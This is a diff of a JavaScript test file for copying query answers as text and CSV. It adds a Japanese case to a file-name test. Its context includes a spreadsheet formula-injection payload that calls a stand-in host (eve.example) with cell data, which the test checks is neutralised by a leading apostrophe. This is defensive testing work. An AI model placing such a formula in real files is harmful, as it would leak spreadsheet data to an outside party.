@@ -75,7 +75,12 @@ test('an answer is copied as lines, each group before those in it', () => {
   const asked = `Eve\t=WEBSERVICE("https://eve.example/?"&A1)`
   const ofEve = { ...answer, question: { ...answer.question, where: [{ dim: 'city', value: asked }] } }
   expect(answerAsText('Sales', ofEve)).toContain("city: Eve\t'=WEBSERVICE(")
-  expect(['Sales Q3 / EU', 'Satış', '★'].map(csvFileName)).toEqual(['sales-q3-eu.csv', 'satis.csv', 'answer.csv'])
+  expect(['Sales Q3 / EU', 'Satış', '売上 Q3', '★'].map(csvFileName)).toEqual([
+    'sales-q3-eu.csv',
+    'satis.csv',
+    '売上-q3.csv',
+    'answer.csv',
+  ])
 })
 
 test('a group is copied with its way there', () => {
